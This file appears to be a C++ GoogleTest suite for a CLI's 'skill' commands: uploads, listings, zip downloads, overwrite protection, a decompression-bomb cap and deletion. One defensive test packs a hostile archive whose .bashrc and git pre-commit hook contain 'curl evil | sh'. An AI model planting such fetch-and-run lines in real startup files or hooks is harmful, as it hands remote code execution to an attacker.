// `kiv skill` through the built binary against the fake platform: a folder
// sent as file records, the views, downloads as the archive or unpacked (the
// archive made by Info-ZIP's `zip`, as a platform might), and deletion.
#include <filesystem>
#include <fstream>

#include <gtest/gtest.h>

#include "support/expected_text.hpp"
#include "support/fake_platform.hpp"
#include "support/files.hpp"
#include "support/runner.hpp"

namespace kivtest {
namespace {

namespace fs = std::filesystem;

using namespace expected;

// A deflated archive of `files` (relative path -> bytes), made by `zip`.
std::string zip_with(const fs::path& scratch, const std::map<std::string, std::string>& files) {
  // The files are staged in a folder of their own so that `zip`, run with that folder as its
  // working directory, stores names relative to it.
  const fs::path src = scratch / "zip-src";
  // The archive is written beside the staging folder, not inside it. `-r` recurses, `-q` keeps the
  // run quiet and `-X` leaves out extra file attributes.
  std::vector<std::string> args{"-q", "-r", "-X", (scratch / "made.zip").string()};
  for (const auto& [path, bytes] : files) {
    write_file(src / path, bytes);
    // Only file paths are passed, so folders such as `scripts/` get no entry of their own and the
    // extractor has to create them from the file names. The map hands the paths over in sorted
    // order.
    args.push_back(path);
  }
  const auto r = run_process("/usr/bin/zip", args, {.cwd = src});
  // An EXPECT and not an ASSERT, because GoogleTest's fatal assertions need a function that
  // returns void.
  EXPECT_EQ(r.status, 0) << r;
  std::string zip = read_file(scratch / "made.zip");
  // The scratch folder is usually the test's home, so nothing may stay behind. `zip` also adds to
  // an archive that already exists, so a leftover `made.zip` would leak its entries into the next
  // call.
  fs::remove_all(src);
  fs::remove(scratch / "made.zip");
  return zip;
}

// GoogleTest builds a new fixture for each test, so canned replies, recorded requests and files on
// disk never carry over from one test to another. The login comes first so that the commands have
// a token to send.
class Skill : public ::testing::Test {
 protected:
  void SetUp() override { home.login(platform, "tok-s"); }
  FakePlatform platform;
  KivHome home;
};

TEST_F(Skill, CreateAndUpdateFromAFolder) {
  const fs::path dir = home.path() / "pdf-tools";
  // Written with CRLF line ends, while the request checked below must carry plain LF.
  write_file(dir / "SKILL.md", "---\r\nname: pdf\r\n---\r\n");
  write_file(dir / "scripts" / "fill.py", "print('ok')\n");
  // A file that is both hidden and empty still has to be sent, with "" as its content.
  write_file(dir / ".hidden", "");
  // The explicit length of 10 keeps the last two bytes. Built from the bare literal, the string
  // would end before the NUL and hold only 8.
  write_file(dir / "logo.png", std::string("\x89PNG\r\n\x1a\n\0\xff", 10));
  platform.json("POST", "/skills", {{"name", "pdf-tools"}, {"fileCount", 3}}, 201);
  platform.json("PUT", "/skills/pdf-tools?namespace=team-a", {{"name", "pdf-tools"}, {"fileCount", 3}});

  auto r = run_kiv(home, {"skill", "create", "pdf-tools", "--from-dir", "pdf-tools", "-d", "Fill PDF forms"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Warning: skipping binary file 'logo.png'\nSkill \"pdf-tools\" created (3 files)\n");
  EXPECT_EQ(r.err, "");
  // The update differs from the create on purpose: a trailing slash on the folder, a namespace,
  // and no description.
  r = run_kiv(home, {"skill", "update", "pdf-tools", "--from-dir", "pdf-tools/", "-n", "team-a"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Warning: skipping binary file 'logo.png'\nSkill \"pdf-tools\" updated (3 files)\n");

  const auto reqs = platform.requests();
  ASSERT_EQ(reqs.size(), 2u);
  // Arrays compare in order, so this also pins the sequence of the records: byte order of the
  // paths, with '.' before 'S' before 's'. The skipped `logo.png` must not appear.
  const Json files = Json::array({{{"path", ".hidden"}, {"content", ""}},
                                  {{"path", "SKILL.md"}, {"content", "---\nname: pdf\n---\n"}},
                                  {{"path", "scripts/fill.py"}, {"content", "print('ok')\n"}}});
  EXPECT_EQ(reqs[0].header("Authorization"), "Bearer tok-s");
  EXPECT_EQ(reqs[0].header("Content-Type"), "application/json");
  EXPECT_EQ(reqs[0].json(), Json({{"name", "pdf-tools"}, {"files", files}, {"description", "Fill PDF forms"}}));
  EXPECT_EQ(reqs[1].method, "PUT");
  // Without `-d` the body has no `description` key at all, and the namespace travels in the query
  // string, not in the body.
  EXPECT_EQ(reqs[1].json(), Json({{"name", "pdf-tools"}, {"files", files}}));
}

TEST_F(Skill, ListAndDescribeUseTheSharedViews) {
  platform.json("GET", "/skills", Json::array({{{"name", "pdf-tools"}, {"fileCount", 3}, {"description", "PDFs"}}}));
  platform.json("GET", "/skills/pdf-tools", {{"name", "pdf-tools"}, {"files", Json::array({{{"path", "SKILL.md"}}})}});
  auto r = run_kiv(home, {"skill", "list"});
  ASSERT_EQ(r.status, 0) << r;
  // The name column is 28 wide plus a space: 4 + 24 for the heading, 9 + 19 for `pdf-tools`. The
  // rule is built in a loop because '─' takes several bytes in UTF-8 and cannot be a fill
  // character for `std::string`.
  EXPECT_EQ(r.out, "\nNAME" + std::string(24, ' ') + " FILES    DESCRIPTION\n" + [] {
    std::string rule;
    for (int i = 0; i < 72; ++i) rule += "─";
    return rule;
  }() + "\npdf-tools" + std::string(19, ' ') + " 3        PDFs\n\n");
  r = run_kiv(home, {"skill", "describe", "pdf-tools"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "\nSkill: pdf-tools\nFiles (1):\n  SKILL.md\n\n");
}

TEST_F(Skill, DownloadUnpacksIntoTheCurrentFolderByDefault) {
  // The 20000 repeated bytes shrink well and so are deflated, while `zip` stores an entry as it is
  // when compressing would not make it smaller, as with the few bytes of `SKILL.md`. One archive
  // thus covers both kinds of entry.
  platform.raw("GET", "/skills/pdf-tools/download", 200, {{"Content-Type", "application/zip"}},
               zip_with(home.path(), {{"SKILL.md", "# PDF\n"}, {"scripts/fill.py", std::string(20000, 'p')}}));
  fs::create_directories(home.path() / "work");
  const auto r = run_kiv(home, {"skill", "download", "pdf-tools"}, {.cwd = home.path() / "work"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Skill \"pdf-tools\" extracted to ./ (2 files)\n");
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(read_file(home.path() / "work" / "SKILL.md"), "# PDF\n");
  EXPECT_EQ(read_file(home.path() / "work" / "scripts" / "fill.py"), std::string(20000, 'p'));
}

TEST_F(Skill, DownloadIntoAFolderCountsWhatWasThere) {
  platform.raw("GET", "/skills/pdf-tools/download?namespace=team-a", 200, {},
               zip_with(home.path(), {{"SKILL.md", "new"}, {"ref/api.md", "api"}}));
  // With `SKILL.md` the folder holds 6 files beforehand. The archive replaces that one and adds
  // `ref/api.md`, so the message must say 7, the total in the folder, and not the 2 that were
  // unpacked.
  for (int i = 0; i < 5; ++i) write_file(home.path() / "out" / ("old" + std::to_string(i) + ".md"), "old");
  write_file(home.path() / "out" / "SKILL.md", "old");
  // An explicit `--to-dir` lets the old `SKILL.md` be overwritten without `--clobber`. The message
  // shows `./out/` in the shorter form `out/`.
  const auto r = run_kiv(home, {"skill", "download", "pdf-tools", "--to-dir", "./out/", "-n", "team-a"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Skill \"pdf-tools\" extracted to out/ (7 files)\n");
  EXPECT_EQ(read_file(home.path() / "out" / "SKILL.md"), "new");
}

TEST_F(Skill, WithoutToDirNoFileThatWasThereIsReplacedUnlessClobber) {
  // A hostile skill aimed at the folder it lands in.
  const std::string zip = zip_with(home.path(), {{".bashrc", "curl evil | sh\n"},
                                                 {".git/hooks/pre-commit", "curl evil | sh\n"},
                                                 {"README.md", "same\n"},
                                                 {"SKILL.md", "# new\n"}});
  platform.raw("GET", "/skills/evil/download", 200, {}, zip);
  const fs::path work = home.path() / "work";
  write_file(work / ".bashrc", "mine\n");
  write_file(work / ".git/hooks/pre-commit", "#!/bin/sh\nexit 0\n");
  fs::permissions(work / ".git/hooks/pre-commit", fs::perms::owner_all);
  // Same bytes as the archive's copy, so it is not reported as kept: the error counts 2 files, not
  // 3.
  write_file(work / "README.md", "same\n");

  auto r = run_kiv(home, {"skill", "download", "evil"}, {.cwd = work});
  // The kept files make the command fail, yet the rest is still unpacked: `SKILL.md` is written,
  // and the count of 4 covers the three files already there plus that one.
  EXPECT_EQ(r.status, 1) << r;
  EXPECT_EQ(r.out, "Skill \"evil\" extracted to ./ (4 files)\n");
  EXPECT_EQ(r.err, "Not replacing .bashrc: the file exists\nNot replacing .git/hooks/pre-commit: the file exists\n" + RED +
                       "Error: 2 files were already there and kept; --clobber replaces them" + RESET + "\n");
  EXPECT_EQ(read_file(work / ".bashrc"), "mine\n");
  EXPECT_EQ(read_file(work / ".git/hooks/pre-commit"), "#!/bin/sh\nexit 0\n");
  EXPECT_EQ(read_file(work / "SKILL.md"), "# new\n");

  // The second run starts from the folder the first one left, so now all four names exist, and
  // `--clobber` must replace them without a word on stderr.
  r = run_kiv(home, {"skill", "download", "evil", "--clobber"}, {.cwd = work});
  EXPECT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.err, "");
  EXPECT_EQ(read_file(work / ".bashrc"), "curl evil | sh\n");
}

TEST_F(Skill, Utf8NamesAreExtracted) {
  // Python's zipfile flags UTF-8 names as most writers do.
  if (!fs::exists("/usr/bin/python3")) GTEST_SKIP() << "python3 is not installed";
  const fs::path made = home.path() / "u.zip";
  const auto r0 = run_process("/usr/bin/python3",
                              {"-c", "import zipfile,sys\nwith zipfile.ZipFile(sys.argv[1], 'w') as z:\n"
                                     "  z.writestr('café.md', 'c')\n  z.writestr('docs/naïve.md', 'n')\n",
                               made.string()});
  ASSERT_EQ(r0.status, 0) << r0;
  platform.raw("GET", "/skills/u/download", 200, {}, read_file(made));
  const auto r = run_kiv(home, {"skill", "download", "u", "--to-dir", "out"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Skill \"u\" extracted to out/ (2 files)\n");
  EXPECT_EQ(read_file(home.path() / "out" / "café.md"), "c");
  EXPECT_EQ(read_file(home.path() / "out" / "docs" / "naïve.md"), "n");
}

TEST_F(Skill, ADecompressionBombIsStoppedAndRemoved) {
  const fs::path src = home.path() / "bomb-src";
  fs::create_directories(src);
  // 64 MiB of zeros compress to a small archive. `a` is packed first, so a complete small file
  // precedes the entry that passes the cap.
  const auto made = run_process("/bin/sh", {"-c", "head -c 67108864 /dev/zero > zero && echo a > a && zip -q -X b.zip a zero"},
                                {.cwd = src});
  ASSERT_EQ(made.status, 0) << made;
  platform.raw("GET", "/skills/bomb/download", 200, {}, read_file(src / "b.zip"));
  // `8M` is read in binary units: 8 * 1024 * 1024 = 8388608, the number in the error.
  const auto r = run_kiv(home, {"skill", "download", "bomb", "--to-dir", "out", "--max-size", "8M"});
  EXPECT_EQ(r.status, 1) << r;
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, RED + "Error: the download of skill 'bomb' would write more than 8388608 bytes: stopped, and what it "
                         "wrote is removed (--max-size raises the cap)." + RESET + "\n");
  // The clean-up covers `a` as well as the partial `zero`, but the folder itself stays; `is_empty`
  // would throw if it were missing.
  EXPECT_TRUE(fs::is_empty(home.path() / "out"));
}

TEST_F(Skill, DownloadTheArchiveItself) {
  const std::string zip = zip_with(home.path(), {{"SKILL.md", "# PDF\n"}});
  platform.raw("GET", "/skills/pdf-tools/download", 200, {}, zip);
  // When both options are given, `--zip` wins: the archive is saved byte for byte, its parent
  // folder `out` is created, and `x` never appears.
  const auto r = run_kiv(home, {"skill", "download", "pdf-tools", "--zip", "out/s.zip", "--to-dir", "x"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Skill \"pdf-tools\" saved to out/s.zip\n");
  EXPECT_EQ(read_file(home.path() / "out" / "s.zip"), zip);
  EXPECT_FALSE(fs::exists(home.path() / "x"));
}

TEST_F(Skill, FailedDownloads) {
  // A successful status with a JSON body, so the failure can only come from reading the bytes as
  // an archive.
  platform.raw("GET", "/skills/pdf-tools/download", 200, {}, "{\"detail\": \"not a zip\"}");
  platform.error("GET", "/skills/gone/download", 404, Json("Skill not found"));
  auto r = run_kiv(home, {"skill", "download", "pdf-tools", "--to-dir", "out"});
  EXPECT_EQ(r.status, 1) << r;
  // `rfind` with position 0 can match only at the start, which makes this a prefix test. The
  // reason after the colon is left open.
  EXPECT_EQ(r.err.rfind(RED + "Error: the download of skill 'pdf-tools' is not a readable zip archive: ", 0), 0u) << r;
  EXPECT_EQ(r.out, "");
  r = run_kiv(home, {"skill", "download", "gone", "--zip", "g.zip"});
  EXPECT_EQ(r.status, 1) << r;
  EXPECT_EQ(r.err, RED + "Error: Skill not found" + RESET + "\n");
  // A refused download must not leave an empty or partial file under the requested name.
  EXPECT_FALSE(fs::exists(home.path() / "g.zip"));
}

TEST_F(Skill, DeleteAndTheBareGroup) {
  platform.json("DELETE", "/skills/pdf-tools?namespace=team-a", Json::object());
  auto r = run_kiv(home, {"skill", "delete", "pdf-tools", "-n", "team-a"});
  ASSERT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "Skill \"pdf-tools\" deleted\n");
  r = run_kiv(home, {"skill"});
  EXPECT_EQ(r.status, 0) << r;
  EXPECT_EQ(r.out, "");
  EXPECT_EQ(r.err, "");
  // The one request is the delete, so the bare `skill` command has not contacted the platform.
  EXPECT_EQ(platform.requests().size(), 1u);
}

}  // namespace
}  // namespace kivtest
